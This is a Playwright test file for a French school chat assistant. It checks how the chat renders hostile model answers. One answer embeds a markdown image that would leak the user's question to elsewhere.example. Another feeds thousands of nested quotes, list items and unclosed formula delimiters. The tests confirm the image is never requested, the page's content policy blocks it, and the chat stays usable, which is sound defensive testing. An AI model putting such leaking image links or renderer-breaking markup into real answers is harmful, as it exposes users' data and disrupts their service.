import type { Page } from '@playwright/test';
import { test, expect, signIn } from './fixtures';

async function openChat(page: Page): Promise<void> {
  await signIn(page);
  const conversations = page.waitForResponse((r) =>
    r.url().endsWith('/nuvari/api/v1/conversations/'),
  );
  await page.getByRole('button', { name: 'Nuvari IA' }).first().click();
  await expect(page.getByText('Brivanta (Nuvari IA)')).toBeVisible();
  await conversations;
}

async function ask(page: Page, question: string): Promise<void> {
  await page.getByPlaceholder('Écris ta question…').fill(question);
  await page.getByRole('button', { name: 'Envoyer' }).click();
}

const answers = (page: Page) => page.locator('.kv-bubble--assistant:not(.kv-bubble--thinking)');

test.describe('assistant answers from a hostile model', () => {
  test('a picture from another host is shown as its description and never requested; the platform’s is shown', async ({
    page,
    sim,
    cspViolations,
  }) => {
    const asked: string[] = [];
    page.on('request', (request) => asked.push(request.url()));
    await openChat(page);
    const origin = new URL(page.url()).origin;
    await sim.nuvari({
      processingMs: 0,
      answer: `Voici ton résumé ![x](http://elsewhere.example/collect?q=Comment+va+ma+moyenne) et le plan :\n\n![le CDI](${origin}/files/images/cdi.png)`,
    });
    await ask(page, 'Comment va ma moyenne ?');
    const answer = answers(page).last();
    await expect(answer).toContainText('Voici ton résumé x et le plan');
    const platformPicture = answer.getByRole('img', { name: 'le CDI' });
    await expect(platformPicture).toBeVisible();
    await expect
      .poll(() =>
        platformPicture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0),
      )
      .toBe(true);
    await expect(answer.locator('img')).toHaveCount(1);
    await page.screenshot({ path: 'test-results/chat-hostile-pictures-412.png' });
    expect(asked.filter((url) => new URL(url).hostname === 'elsewhere.example')).toEqual([]);

    // Behind the renderer, the page's policy refuses pictures from other hosts too.
    const policy =
      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ??
      '';
    const imgSrc =
      policy
        .split(';')
        .map((d) => d.trim())
        .find((d) => d.startsWith('img-src')) ?? '';
    expect(imgSrc.split(/\s+/)).not.toContain('https:');
    expect(imgSrc).toContain('https://i.ytimg.com');
    const loaded = await page.evaluate(
      () =>
        new Promise<boolean>((resolve) => {
          const img = new Image();
          img.onload = () => resolve(true);
          img.onerror = () => resolve(false);
          img.src = 'http://elsewhere.example/pixel.png?q=fuite';
        }),
    );
    expect(loaded).toBe(false);
    // Reported twice: the page's event and the console line.
    await expect
      .poll(() => cspViolations.filter((v) => v.includes('elsewhere.example/pixel.png')).length)
      .toBe(2);
    // Seen and expected: cleared so that the fixture's own check passes.
    cspViolations.length = 0;
  });

  test('answers nested thousands deep or full of unclosed formulas are shown and the chat goes on', async ({
    page,
    sim,
  }) => {
    await openChat(page);
    const hostile: Array<[string, string, string]> = [
      [
        '5,000 nested quotes',
        `Début\n${'> '.repeat(5_000)}fond des citations`,
        'fond des citations',
      ],
      ['2,000 nested list items', `${'- '.repeat(2_000)}fond de la liste`, 'fond de la liste'],
      ['\\( × 100k', `Formules : ${'\\('.repeat(100_000)} fin des formules`, 'fin des formules'],
    ];
    for (const [label, answer, tail] of hostile) {
      await sim.nuvari({ processingMs: 0, answer });
      await ask(page, `Question : ${label}`);
      await expect(answers(page).last(), label).toContainText(tail);
      await expect(page.getByRole('button', { name: 'Envoyer' })).toBeEnabled();
    }
    await page.screenshot({ path: 'test-results/chat-hostile-nesting-412.png' });
    // The chat still renders an ordinary answer afterwards.
    await sim.nuvari({ processingMs: 0, answer: null });
    await ask(page, 'Comment additionner des fractions ?');
    await expect(
      answers(page).last().getByRole('heading', { name: 'Les fractions' }),
    ).toBeVisible();
    await expect(answers(page).last().locator('.katex').first()).toBeVisible();
  });
});
